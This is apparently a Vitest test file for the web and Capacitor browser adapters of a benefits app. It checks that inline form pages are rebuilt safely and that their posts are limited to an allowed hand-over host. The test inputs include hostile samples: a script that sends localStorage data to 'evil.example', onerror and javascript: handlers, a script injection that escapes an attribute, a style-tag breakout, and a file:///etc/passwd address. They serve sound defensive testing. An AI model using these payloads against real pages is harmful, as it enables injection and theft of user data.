import { CapacitorBrowserAdapter, SUBMIT_FIRST_FORM, insertStyleScript, type InAppWebViewPlugin } from './browser.capacitor';
import { FakeBrowser } from './browser.fake';
import { CLOSED_POLL_MS, WebBrowserAdapter } from './browser.web';

/** A data address of the markup, Base64 of its UTF-8 as a caller builds it. */
function dataPage(markup: string): string {
  let binary = '';
  for (const byte of new TextEncoder().encode(markup)) binary += String.fromCharCode(byte);
  return `data:text/html;base64,${btoa(binary)}`;
}

/** The partner hand-over hosts of these tests' settings. */
const HAND_OVER_HOSTS = ['https://fraude.example'];
const POSTING_PAGE = '<html><body><form method="POST" action="https://fraude.example/benef/login"><input type="hidden" name="dados" value="ZA=="></form></body></html>';

describe('browser adapters', () => {
  const address = 'https://www.example.org/reajuste';

  it('native: the system browser is the Browser plug-in\'s sheet', async () => {
    const plugin = { open: vi.fn(async (_options: { url: string }) => undefined) };
    const adapter = new CapacitorBrowserAdapter(plugin, webViewPlugin().plugin);
    await adapter.open(address);
    expect(plugin.open.mock.calls).toEqual([[{ url: address }]]);
  });

  it.each([
    ['a phone holds its own in-app web view', () => new CapacitorBrowserAdapter({ open: vi.fn() }, webViewPlugin().plugin), true],
    ['a plain browser has none the app could hold', () => new WebBrowserAdapter({ open: vi.fn() }), false],
  ])('in-app view available: %s', async (_case, adapterOf, available) => {
    await expect(adapterOf().isInAppAvailable()).resolves.toBe(available);
  });

  it('web: the system browser is a new tab without a handle back to the app', async () => {
    const win = { open: vi.fn((_url?: string | URL, _target?: string, _features?: string) => null) };
    await new WebBrowserAdapter(win).open(address);
    expect(win.open).toHaveBeenCalledWith(address, '_blank', 'noopener');
  });
});

/** A window as `window.open` hands it back, with a document that records what is written. */
function openedWindow() {
  const written: string[] = [];
  const events: string[] = [];
  const page = {
    opener: {} as unknown,
    closed: false,
    focus: vi.fn(),
    document: {
      open: () => events.push('open'),
      write: (markup: string) => written.push(markup),
      close: () => events.push('close'),
      forms: {
        item: (index: number) => (index === 0 && written.join('').includes('<form') ? { submit: () => events.push(`submit, opener ${page.opener === null ? 'cut' : 'kept'}`) } : null),
      },
    },
  };
  return { page, written, events };
}

function webFixture(result: 'window' | 'blocked' | 'throws' = 'window') {
  const opened = openedWindow();
  const win = {
    open: vi.fn((_url?: string | URL, _target?: string, _features?: string) => {
      if (result === 'throws') throw new Error('refused');
      return result === 'window' ? (opened.page as unknown as Window) : null;
    }),
  };
  return { adapter: new WebBrowserAdapter(win, HAND_OVER_HOSTS), win, ...opened };
}

describe('web in-app window', () => {
  beforeEach(() => vi.useFakeTimers());
  afterEach(() => {
    vi.useRealTimers();
    vi.restoreAllMocks();
  });

  it.each([
    ['_blank', '_blank'],
    ['portal', 'portal'],
    ['_self', '_blank'],
    ['_TOP', '_blank'],
    ['_parent', '_blank'],
    ['', '_blank'],
    [' ', '_blank'],
  ])('for target %j is named %j, never the app window, and its opener is cut', (target, name) => {
    const { adapter, win, page } = webFixture();
    adapter.openInApp('https://www.example.org/reajuste', target);
    expect(win.open).toHaveBeenCalledWith('https://www.example.org/reajuste', name, 'popup');
    expect(page.opener).toBeNull();
  });

  it('reports the load once open and the exit once the window is closed, then stops watching', () => {
    const { adapter, page } = webFixture();
    const handle = adapter.openInApp('https://www.example.org/a', '_blank', 'location=yes');
    const seen: string[] = [];
    handle.loadstop(() => seen.push('loadstop'));
    handle.exit(() => seen.push('exit'));
    vi.advanceTimersByTime(CLOSED_POLL_MS * 3);
    expect(seen).toEqual(['loadstop']);
    handle.show();
    expect(page.focus).toHaveBeenCalledTimes(1);
    page.closed = true;
    vi.advanceTimersByTime(CLOSED_POLL_MS);
    expect(seen).toEqual(['loadstop', 'exit']);
    expect(vi.getTimerCount()).toBe(0);
  });

  it("writes an inline page's form, rebuilt by the app, into a blank window, cuts its opener and then submits it", () => {
    const { adapter, win, written, events } = webFixture();
    const seen: string[] = [];
    adapter.openInApp(dataPage(POSTING_PAGE.replace('ZA==', 'Jos\u00e9')), '_blank').loadstop(() => seen.push('loadstop'));
    expect(win.open).toHaveBeenCalledWith('', '_blank', 'popup');
    expect(written).toEqual([
      '<!DOCTYPE html><html><head><meta charset="utf-8"></head><body><form method="post" action="https://fraude.example/benef/login"><input type="hidden" name="dados" value="Jos\u00e9"></form></body></html>',
    ]);
    expect(events).toEqual(['open', 'close', 'submit, opener cut']);
    vi.runAllTimers();
    expect(seen).toEqual(['loadstop']);
  });

  it("never writes an inline page's own markup at the app's origin: scripts, frames and handlers stay out", () => {
    const { adapter, written } = webFixture();
    const hostile =
      '<script>fetch("https://evil.example/?"+localStorage.length)</script><img src=x onerror="alert(1)"><iframe src="javascript:alert(2)"></iframe>' +
      '<form method="POST" action="https://fraude.example/benef/login"><input type="hidden" name="dados" value="&quot;><script>x()</script>"></form>';
    adapter.openInApp(dataPage(hostile), '_blank');
    expect(written).toHaveLength(1);
    expect(written[0]).not.toMatch(/<script|onerror|<iframe|<img/i);
    expect(written[0]).toContain('value="&quot;&gt;&lt;script&gt;x()&lt;/script&gt;"');
  });

  it('puts a style into a page of the app\'s own origin, and leaves another site\'s page alone', () => {
    const { adapter, page } = webFixture();
    const appended: { tag: string; text: string }[] = [];
    Object.assign(page.document, {
      head: { appendChild: (node: { tag: string; textContent: string }) => void appended.push({ tag: node.tag, text: node.textContent }) },
      createElement: (tag: string) => ({ tag, textContent: '' }),
    });
    const handle = adapter.openInApp('https://www.example.org/a', '_blank', 'zoom=no');
    handle.insertCSS('.loader { display: flex; }');
    expect(appended).toEqual([{ tag: 'style', text: '.loader { display: flex; }' }]);
    Object.defineProperty(page, 'document', {
      get: () => {
        throw new DOMException('Blocked a frame with origin', 'SecurityError');
      },
    });
    expect(() => handle.insertCSS('.loader {}')).not.toThrow();
    page.closed = true;
    handle.insertCSS('.loader {}');
    expect(appended).toHaveLength(1);
  });

  it('opens no window for an inline page without a form to post to a web address', async () => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    for (const markup of ['<p>Aguarde</p>', '<form action="javascript:alert(1)"><input name="a" value="b"></form>']) {
      const { adapter, win } = webFixture();
      const seen: string[] = [];
      adapter.openInApp(dataPage(markup), 'campanha').exit(() => seen.push('exit'));
      await vi.runAllTimersAsync();
      expect([win.open.mock.calls.length, seen]).toEqual([0, ['exit']]);
    }
  });

  it.each([
    ['another host', 'https://evil.example/benef/login'],
    ['the hand-over host on another port', 'https://fraude.example:8443/benef/login'],
    ['the hand-over host without TLS', 'http://fraude.example/benef/login'],
  ])('refuses an inline form that posts to %s, in both adapters', async (_case, action) => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const page = dataPage(POSTING_PAGE.replace('https://fraude.example/benef/login', action));
    const { adapter, win } = webFixture();
    const seen: string[] = [];
    adapter.openInApp(page, 'campanha').exit(() => seen.push('exit'));
    const view = webViewPlugin();
    new CapacitorBrowserAdapter({ open: vi.fn() }, view.plugin, HAND_OVER_HOSTS).openInApp(page, '_blank').exit(() => seen.push('exit'));
    await vi.runAllTimersAsync();
    expect([win.open.mock.calls.length, view.calls.openWebView.mock.calls.length, seen]).toEqual([0, 0, ['exit', 'exit']]);
  });

  it.each([
    ['a script address', 'javascript:alert(1)', undefined],
    ['an inline page', dataPage(POSTING_PAGE), undefined],
    ['a file address', 'file:///etc/passwd', undefined],
    ['an app scheme', 'intent://scan/#Intent;scheme=zxing;end', undefined],
    ['a web address', 'https://www.example.org/reajuste', 'https://www.example.org/reajuste'],
    ['the dialer', 'tel:08007771234', 'tel:08007771234'],
    ['the mail app', 'mailto:ouvidoria@example.com.br', 'mailto:ouvidoria@example.com.br'],
  ])('the system browser of both adapters takes %s: %s', async (_case, url, handed) => {
    const plugin = { open: vi.fn(async (_options: { url: string }) => undefined) };
    const native = new CapacitorBrowserAdapter(plugin, webViewPlugin().plugin).open(url);
    const win = { open: vi.fn((_url?: string | URL, _target?: string, _features?: string) => null) };
    const web = new WebBrowserAdapter(win).open(url);
    if (handed) {
      await Promise.all([native, web]);
      expect([plugin.open.mock.calls, win.open.mock.calls.map((call) => call[0])]).toEqual([[[{ url: handed }]], [handed]]);
    } else {
      await expect(native).rejects.toThrow();
      await expect(web).rejects.toThrow();
      expect([plugin.open.mock.calls.length, win.open.mock.calls.length]).toEqual([0, 0]);
    }
  });

  it.each([
    ['a blocked window', 'blocked', 'https://www.example.org/a'],
    ['a failing open', 'throws', 'https://www.example.org/a'],
    ['a script address', 'window', 'javascript:alert(1)'],
    ['a file address', 'window', 'file:///etc/passwd'],
    ['a broken inline page', 'window', 'data:text/html;base64,@@@'],
  ] as const)('reports %s as an exit without a load', async (_case, result, url) => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    vi.spyOn(console, 'error').mockImplementation(() => undefined);
    const { adapter, win } = webFixture(result);
    const seen: string[] = [];
    const handle = adapter.openInApp(url, '_blank');
    handle.loadstop(() => seen.push('loadstop'));
    handle.exit(() => seen.push('exit'));
    await vi.runAllTimersAsync();
    expect(seen).toEqual(['exit']);
    if (result === 'window') expect(win.open).not.toHaveBeenCalled();
  });
});

function webViewPlugin(opening: Promise<unknown> = Promise.resolve()) {
  const listeners = new Map<string, () => void>();
  const removed: string[] = [];
  const plugin = {
    openWebView: vi.fn((_options: { url: string; isPresentAfterPageLoad?: boolean }) => opening),
    executeScript: vi.fn(async (_options: { code: string }) => undefined),
    addListener: vi.fn(async (name: string, listener: () => void) => {
      listeners.set(name, listener);
      return { remove: async () => void removed.push(name) };
    }),
  };
  const fire = (name: string) => listeners.get(name)?.();
  return { plugin: plugin as unknown as InAppWebViewPlugin, calls: plugin, fire, removed };
}

describe('device in-app window', () => {
  afterEach(() => vi.restoreAllMocks());

  const openedOn = async (url: string, options?: string) => {
    const view = webViewPlugin();
    const adapter = new CapacitorBrowserAdapter({ open: vi.fn() }, view.plugin, HAND_OVER_HOSTS);
    const seen: string[] = [];
    const handle = adapter.openInApp(url, '_blank', options);
    handle.loadstop(() => seen.push('loadstop'));
    handle.exit(() => seen.push('exit'));
    await vi.waitFor(() => expect(view.calls.openWebView).toHaveBeenCalled());
    return { view, seen, handle };
  };

  it.each([
    ['a web page, shown at once', 'https://www.example.org/a', 'location=yes', false],
    ['a page kept hidden until loaded', 'https://www.example.org/a', 'location=no,hidden=yes', true],
  ])('opens %s in its own web view', async (_case, url, options, hidden) => {
    const { view } = await openedOn(url, options);
    expect(view.calls.openWebView).toHaveBeenCalledWith({ url, isPresentAfterPageLoad: hidden });
  });

  it('submits the form of an inline page on its first load only, and reports every load', async () => {
    const { view, seen } = await openedOn(dataPage(POSTING_PAGE));
    view.fire('browserPageLoaded');
    view.fire('browserPageLoaded');
    expect(view.calls.executeScript.mock.calls).toEqual([[{ code: SUBMIT_FIRST_FORM }]]);
    expect(seen).toEqual(['loadstop', 'loadstop']);
  });

  it('sends no script into a web page', async () => {
    const { view } = await openedOn('https://www.example.org/a');
    view.fire('browserPageLoaded');
    expect(view.calls.executeScript).not.toHaveBeenCalled();
  });

  it('puts the style in with a script after a load, the text quoted, and nothing once closed', async () => {
    const { view, handle } = await openedOn('https://www.example.org/a');
    view.fire('browserPageLoaded');
    handle.insertCSS('.a::after { content: "</style><script>"; }');
    const code = view.calls.executeScript.mock.calls[0]?.[0].code ?? '';
    expect(code).toBe(insertStyleScript('.a::after { content: "</style><script>"; }'));
    expect(code).toContain(JSON.stringify('.a::after { content: "</style><script>"; }'));
    view.fire('closeEvent');
    handle.insertCSS('.b {}');
    expect(view.calls.executeScript).toHaveBeenCalledTimes(1);
  });

  it('reports the closing once and lets go of the plug-in\'s listeners', async () => {
    const { view, seen } = await openedOn('https://www.example.org/a');
    view.fire('closeEvent');
    view.fire('closeEvent');
    expect(seen).toEqual(['exit']);
    expect(view.removed.sort()).toEqual(['browserPageLoaded', 'closeEvent']);
  });

  it('reports a web view that failed to open as an exit', async () => {
    vi.spyOn(console, 'error').mockImplementation(() => undefined);
    const view = webViewPlugin(Promise.reject(new Error('no web view')));
    const handle = new CapacitorBrowserAdapter({ open: vi.fn() }, view.plugin).openInApp('https://www.example.org/a', '_blank');
    const exit = vi.fn();
    handle.exit(exit);
    await vi.waitFor(() => expect(exit).toHaveBeenCalledTimes(1));
    expect(view.removed.sort()).toEqual(['browserPageLoaded', 'closeEvent']);
  });
});

describe('fake browser', () => {
  it('records the window asked for, decodes an inline page and fires its events from the test', () => {
    const browser = new FakeBrowser();
    const handle = browser.openInApp(dataPage(POSTING_PAGE), '_blank', 'zoom=no');
    const seen: string[] = [];
    handle.loadstop(() => seen.push('loadstop'));
    handle.exit(() => seen.push('exit'));
    handle.show();
    handle.insertCSS('.loader {}');
    const window = browser.lastWindow!;
    expect([window.target, window.options, window.page, window.shown, window.css]).toEqual(['_blank', 'zoom=no', POSTING_PAGE, 1, ['.loader {}']]);
    window.fireLoadstop();
    window.fireExit();
    window.fireLoadstop();
    expect(seen).toEqual(['loadstop', 'exit']);
  });
});
